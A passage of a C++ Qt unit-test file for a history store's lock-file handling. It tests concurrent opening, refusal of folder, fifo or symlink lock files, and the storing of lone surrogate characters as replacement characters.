#endif
        // One party more than there are openers: the main thread takes part in each meeting, to
        // lay out the lock file and to count.
        Barrier step(kOpeners + 1);
        std::atomic<int> holders{0};
        std::atomic<int> refused{0};
        std::atomic<int> other_errors{0};
        std::vector<std::thread> openers;
        for (int t = 0; t < kOpeners; ++t) {
            openers.emplace_back([&] {
                // A round has four meetings: start, answers in, counted, released. The main
                // thread's loop has the same four, and the two must stay in step or all threads
                // wait for ever.
                for (int round = 0; round < kRounds; ++round) {
                    step.arrive_and_wait();  // the stale lock file is in place
                    // Lives until the reset further down, so a successful opener keeps the folder
                    // while the others get their answers. If it were released at once, a slower
                    // opener could rightly succeed as well and blur the count.
                    std::unique_ptr<HistoryStore> store;
                    try {
                        store = std::make_unique<HistoryStore>(path);
                        ++holders;
                    } catch (const AlreadyRunningError&) {
                        ++refused;
                    } catch (...) {
                        ++other_errors;
                    }
                    step.arrive_and_wait();  // every opener has its answer, the holders still hold
                    step.arrive_and_wait();  // counted
                    store.reset();
                    step.arrive_and_wait();  // released
                }
            });
        }
        QList<int> per_round;
        for (int round = 0; round < kRounds; ++round) {
            // At this point each opener has passed the last meeting of the previous round, so no
            // store is open and the file can be laid out undisturbed.
            QFile lock(path + ".lock");
            // A failure is only counted: leaving the slot here would strand the openers at their
            // next meeting.
            if (!lock.open(QIODevice::WriteOnly) || lock.write(content) != content.size())
                ++other_errors;
            lock.close();
            // Set back before the first meeting, while no opener can be adding to it.
            holders = 0;
            step.arrive_and_wait();
            step.arrive_and_wait();
            // Read between the second and the third meeting, when all openers have answered and
            // none has released its store.
            per_round << holders.load();
            step.arrive_and_wait();
            step.arrive_and_wait();
        }
        for (auto& th : openers)
            th.join();
        QCOMPARE(other_errors.load(), 0);
        const qsizetype wrong =
            std::count_if(per_round.begin(), per_round.end(), [](int n) { return n != 1; });
        QVERIFY2(wrong == 0, qPrintable(QStringLiteral("%1 of %2 rounds without exactly one holder (max %3)")
                                            .arg(wrong)
                                            .arg(kRounds)
                                            .arg(*std::max_element(per_round.begin(), per_round.end()))));
        // Each round has one holder and 31 refused. Together with the check of the holders this
        // shows that no opener got a third kind of answer.
        QCOMPARE(refused.load(), kRounds * (kOpeners - 1));
    }

    // Something other than a file in the lock file's place: nothing tells whether another copy runs, so the
    // opening is refused at once, naming the file and what it is, and never reported as "another copy".
    void odd_lock_file_is_refused_data() {
        QTest::addColumn<QString>("kind");
        QTest::addColumn<int>("found");
        QTest::newRow("folder") << "folder" << int(parlune::base::FileKind::Folder);
#ifndef Q_OS_WIN
        QTest::newRow("fifo") << "fifo" << int(parlune::base::FileKind::Fifo);
        QTest::newRow("link to a file") << "link" << int(parlune::base::FileKind::Link);
#endif
    }

    void odd_lock_file_is_refused() {
        QFETCH(QString, kind);
        QFETCH(int, found);
        const QString path = new_db();
        const QString lock = path + ".lock";
        if (kind == "folder")
            QVERIFY(QDir().mkpath(lock));
#ifndef Q_OS_WIN
        if (kind == "fifo")
            QCOMPARE(::mkfifo(QFile::encodeName(lock).constData(), 0600), 0);
        if (kind == "link") {
            // The temporary QFile creates an empty file for the link to point to and closes it at
            // the end of the statement.
            QVERIFY(QFile(path + ".elsewhere").open(QIODevice::WriteOnly));
            QVERIFY(QFile::link(path + ".elsewhere", lock));
        }
#endif
        QString message;
        // Set only by the handler for LockFileError, so any other result leaves -1 and fails the
        // comparison with the expected kind.
        int kind_seen = -1;
        QString lock_seen;
        // Each way the opening can end is turned into a message, including success, so that the
        // checks below can name what happened. The handler for LockFileError must come ahead of
        // the general one, as the first that fits is taken.
        auto open = [&] {
            try {
                HistoryStore s(path);
                message = "opened";
            } catch (const LockFileError& e) {
                message = e.message();
                kind_seen = int(e.kind);
                lock_seen = e.lock_path;
            } catch (const std::exception& e) {
                message = QString::fromUtf8(e.what());
            }
        };
#ifndef Q_OS_WIN
        // Opening a pipe to read it blocks until a writer comes. The opening therefore runs under
        // a limit of five seconds, so that waiting shows as a failure and not as a hanging test.
        QVERIFY2(ends_without_help(std::chrono::seconds(5), {lock}, open), "the opening waited on the pipe");
#else
        open();
#endif
        QCOMPARE(kind_seen, found);
        QCOMPARE(lock_seen, QDir::toNativeSeparators(lock));
        QVERIFY2(message.contains(QDir::toNativeSeparators(lock)), qPrintable(message));
        QVERIFY2(message.contains("n'est pas un fichier ordinaire") &&
                     message.contains(parlune::base::kind_text(parlune::base::FileKind(found))),
                 qPrintable(message));
        // The advice to look for another copy would mislead the user here, since nothing says that
        // one is running.
        QVERIFY2(!message.contains("Une autre copie"), qPrintable(message));
        QVERIFY(!QFile::exists(path));  // nothing opened, nothing created
        // The entry is still of the kind it was: the refusal neither deletes nor replaces
        // something the program did not create.
        QCOMPARE(parlune::base::entry_kind(lock), parlune::base::FileKind(found));
    }

    void lone_surrogate_stored_as_replacement_character() {
        HistoryStore s(new_db());
        // The two halves of a surrogate pair, each meaningless without the other. A QString can
        // hold them, but UTF-8, in which the text is stored, has no form for them.
        const QChar high(char16_t(0xD800)), low(char16_t(0xDC00));
        const qint64 id = s.start_session("m", QString("Djezzy"), QString("*1") + low + "#");
        s.add_step(id, 0, "1", QString("a") + high + "b" + high, "ussd", 0.0);
        // The emoji is a proper pair in UTF-16 and has to survive; only the extra half behind it
        // is replaced.
        s.add_step(id, 1, "2", QString("\U0001F600") + low, "ussd", 0.0);
        const QList<StepRow> steps = s.list_steps(id);
        QCOMPARE(steps[0].received, QString("a\uFFFDb\uFFFD"));
        QCOMPARE(steps[1].received, QString("\U0001F600\uFFFD"));
        QCOMPARE(s.get_session(id)->initial_code, QString("*1\uFFFD#"));
    }

    void refusal_names_lock_file_and_process() {
        const QString path = new_db();
        // Both stores belong to this process, so the holder named in the refusal has to be this
        // process's own id.
        const QString pid = QString::number(QCoreApplication::applicationPid());
        {
            HistoryStore first(path);
            try {
                HistoryStore second(path);
                QFAIL("a second copy opened the same folder");
            } catch (const AlreadyRunningError& e) {
                QVERIFY2(e.message().contains(QDir::toNativeSeparators(path + ".lock")),
                         qPrintable(e.message()));
                QVERIFY2(e.message().contains(pid), qPrintable(e.message()));
            }
        }
    }
};

QTEST_GUILESS_MAIN(TestStorage)
#include "test_storage.moc"
